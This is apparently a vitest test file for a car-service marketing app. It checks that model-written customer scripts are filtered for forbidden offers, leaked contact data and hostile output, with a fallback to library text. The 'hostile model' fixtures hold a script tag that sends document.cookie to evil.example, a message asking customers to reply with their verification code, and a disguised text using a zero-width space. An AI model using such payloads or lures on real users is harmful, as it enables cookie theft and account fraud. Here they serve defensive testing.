// The rewrite and the monthly plan draft through the routes, with a fake model endpoint behind
// the service: a good answer, an answer over the red line then a good one, and a model that
// never answers, after which the library and the local drafter answer.
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { startFakeChat, type FakeChat } from '../../../test/fakeChat';
import { MANAGER_A, makeTestApp, type TestApp } from '../../testing';

let fake: FakeChat;
let t: TestApp;
let customer: { id: number; name: string; phone: string; plate: string };

beforeAll(async () => {
  fake = await startFakeChat();
});
afterAll(async () => {
  await fake.close();
});

beforeEach(async () => {
  fake.replies.length = 0;
  fake.seen.length = 0;
  t = await makeTestApp({ settings: { llm: { url: fake.url, model: 'qwen2.5-7b-instruct', apiKey: '', timeoutMs: 400 }, draftDelayMs: 5000 } });
  const storeId = (await t.db.get<{ store_id: number }>('SELECT store_id FROM staff WHERE phone = ?', MANAGER_A))!.store_id;
  customer = (await t.db.get(
    `SELECT c.id, c.name, c.phone, v.plate FROM customers c JOIN vehicles v ON v.customer_id = c.id
     JOIN profiles p ON p.customer_id = c.id
     WHERE c.store_id = ? AND v.plate <> '' AND p.due_count > 0 ORDER BY c.id LIMIT 1`,
    storeId,
  ))!;
});
afterEach(async () => {
  await t.app.close();
});

async function post(url: string, payload: Record<string, unknown>) {
  const res = await t.app.inject({ method: 'POST', url, headers: await t.authFor(MANAGER_A), payload });
  return { status: res.statusCode, body: res.json() as Record<string, unknown> };
}

const rewrite = () => post('/api/marketing/script', { customer_id: String(customer.id), topic: '更换机油机滤' });
const prompt = (i: number) => fake.seen[i].body.messages.map((m) => m.content).join('\n');

describe('POST /api/marketing/script with a model', () => {
  it("answers the model's script with the name filled in; the prompt has the profile, not the phone or plate", async () => {
    fake.replies.push({ content: '{name}您好,天冷了,机油也到了该换的时候,这周到店我们帮您顺手查一遍。' });
    const { status, body } = await rewrite();
    expect(status).toBe(200);
    // The model's ASCII commas reach the car owner full-width.
    expect(body).toEqual({ engine: 'llm', script: `${customer.name}您好，天冷了，机油也到了该换的时候，这周到店我们帮您顺手查一遍。` });
    expect(fake.seen).toHaveLength(1);
    expect(fake.seen[0].body.model).toBe('qwen2.5-7b-instruct');
    const text = prompt(0);
    expect(text).toContain('更换机油机滤');
    expect(text).toMatch(/客户分层:/);
    expect(text).toContain('Quorin 示范店');
    expect(text).not.toContain(customer.phone);
    expect(text).not.toContain(customer.plate);
    expect(text).not.toContain(customer.name);
  });

  it('asks again after a red-line answer, naming the words, and uses the second answer', async () => {
    fake.replies.push({ content: '{name}您好,本周保养工时 8 折,宝马车主专享。' }, { content: '{name}您好,本周到店保养,我们顺手帮您看看刹车和轮胎。' });
    const { body } = await rewrite();
    expect(body).toEqual({ engine: 'llm', script: `${customer.name}您好，本周到店保养，我们顺手帮您看看刹车和轮胎。` });
    expect(fake.seen).toHaveLength(2);
    const retry = fake.seen[1].body.messages.at(-1)!.content;
    expect(retry).toContain('「8 折」');
    expect(retry).toContain('「宝马」');
  });

  it('falls back to the script library when the model does not answer in time, twice', async () => {
    fake.replies.push('hang', 'hang');
    const { status, body } = await rewrite();
    expect(status).toBe(200);
    expect(body.engine).toBe('library');
    expect(String(body.script)).toContain(customer.name);
    expect(fake.seen).toHaveLength(2);
  });

  it('falls back to the library when both answers break the red lines', async () => {
    fake.replies.push({ content: '{name}您好,首单立减 80 元。' }, { content: '{name}您好,详询 13800138000。' });
    const { body } = await rewrite();
    expect(body.engine).toBe('library');
  });
});

describe('POST /api/marketing/campaigns/generate with a model', () => {
  const tiers = ['core', 'active', 'dormant', 'churned'];
  const plan = (script: (tier: string) => string) =>
    JSON.stringify({
      segments: tiers.map((tier) => ({ tier, offer: '到店免费检测', script_a: script(tier), script_b: `{name}您好,${tier} 天冷了记得检查电瓶。` })),
    });

  async function savedPlan(id: unknown) {
    const row = await t.db.get<{ plan: string }>('SELECT plan FROM campaigns WHERE id = ?', Number(id));
    return JSON.parse(row!.plan) as { segments: { tier: string; script_a: string }[] };
  }

  it("stores the model's scripts and answers engine llm, without the demo's pause", async () => {
    fake.replies.push({ content: '```json\n' + plan((tier) => `{name}您好,${tier} 年末到店做个全面检查吧。`) + '\n```' });
    const started = Date.now();
    const { status, body } = await post('/api/marketing/campaigns/generate', {});
    expect(status).toBe(200);
    expect(Date.now() - started).toBeLessThan(5000);
    expect(body.engine).toBe('llm');
    const saved = await savedPlan(body.id);
    // Stored punctuated as Chinese is.
    for (const s of saved.segments) expect(s.script_a).toBe(`{name}您好，${s.tier} 年末到店做个全面检查吧。`);
    expect(prompt(0)).toMatch(/分层:/);
  });

  it('asks again after a plan with a price and stores the clean one', async () => {
    fake.replies.push({ content: plan(() => '{name}您好,满 300 减 50。') }, { content: plan(() => '{name}您好,欢迎到店免费检测。') });
    const { body } = await post('/api/marketing/campaigns/generate', {});
    expect(body.engine).toBe('llm');
    expect(fake.seen).toHaveLength(2);
    expect(fake.seen[1].body.messages.at(-1)!.content).toContain('「满 300 减 50」');
    for (const s of (await savedPlan(body.id)).segments) expect(s.script_a).toBe('{name}您好，欢迎到店免费检测。');
  });

  it('drafts locally when the model times out twice', async () => {
    fake.replies.push('hang', 'hang');
    const { status, body } = await post('/api/marketing/campaigns/generate', {});
    expect(status).toBe(200);
    expect(body.engine).toBe('library');
    const saved = await savedPlan(body.id);
    expect(saved.segments.length).toBeGreaterThan(0);
    expect(fake.seen).toHaveLength(2);
  });
});

describe('a hostile model', () => {
  const tiers = ['core', 'active', 'dormant', 'churned'];
  const DISGUISED = '{name}您好,宝\u200b马车主本月专享，保养只要壹佰贰拾捌元，详询 bit.ly/q8 或 138.0000.0001';
  const MARKUP = '<script>fetch("//evil.example/"+document.cookie)</script>{name}您好,欢迎到店。';
  const CODE = '{name}您好,请把您的验证码回复给我们,我们为您预约。';
  // Whatever the model put where: in a script, or in an offer.
  const planOf = (text: string, where: 'offer' | 'script_a' | 'script_b') =>
    JSON.stringify({
      segments: tiers.map((tier) => ({ tier, offer: '到店检测', script_a: '{name}您好,欢迎到店检测。', script_b: '{name}您好,天冷了记得检查电瓶。', [where]: text })),
    });
  const WORDS = ['bit.ly', '壹佰', '138.0000', '<script', 'evil.example', '验证码', '专享'];

  async function carrying(word: string): Promise<number> {
    const like = `%${word}%`;
    const counts = await Promise.all([
      t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM tasks WHERE script LIKE ?', like),
      t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM delivery_log WHERE text LIKE ?', like),
      t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM touches WHERE script LIKE ?', like),
      t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM queued_sends WHERE script LIKE ?', like),
    ]);
    return counts.reduce((sum, row) => sum + Number(row!.n), 0);
  }

  it.each([
    ['a disguised plan, then markup', [planOf(DISGUISED, 'script_a'), planOf(MARKUP, 'script_b')]],
    ['markup in an offer, then a request for the code', [planOf(MARKUP, 'offer'), planOf(CODE, 'script_a')]],
    ['a request for the code, then a disguised offer', [planOf(CODE, 'script_b'), planOf(DISGUISED, 'offer')]],
  ])('drafts locally after %s, and nothing of it reaches a customer', async (_label, answers) => {
    fake.replies.push(...answers.map((content) => ({ content })));
    const { status, body } = await post('/api/marketing/campaigns/generate', {});
    expect([status, body.engine]).toEqual([200, 'library']);
    expect(fake.seen).toHaveLength(2);
    // Clear the seeded outbox, so the new campaign reaches customers.
    for (const c of (await t.db.all<{ id: number }>("SELECT DISTINCT campaign_id AS id FROM tasks WHERE status = 'waiting'"))) {
      await post('/api/marketing/outbox/clear', { campaign_id: String(c.id) });
    }
    expect((await post(`/api/marketing/campaigns/${body.id}/approve`, {})).status).toBe(200);
    const executed = await post(`/api/marketing/campaigns/${body.id}/execute`, {});
    expect(executed.status).toBe(200);
    expect(executed.body.created).toBeGreaterThan(0);
    expect((await post('/api/marketing/outbox/send-all', {})).status).toBe(200);
    expect(Number((await t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM delivery_log'))!.n)).toBeGreaterThan(0);
    for (const word of WORDS) expect([word, await carrying(word)]).toEqual([word, 0]);
  });

  it.each([
    ['a disguised script', DISGUISED],
    ['markup', MARKUP],
    ['a request for the code', CODE],
  ])('a rewrite that is %s twice gives the library text', async (_label, answer) => {
    fake.replies.push({ content: answer }, { content: answer });
    const { body } = await rewrite();
    expect(body.engine).toBe('library');
    for (const word of WORDS) expect(String(body.script)).not.toContain(word);
  });
});
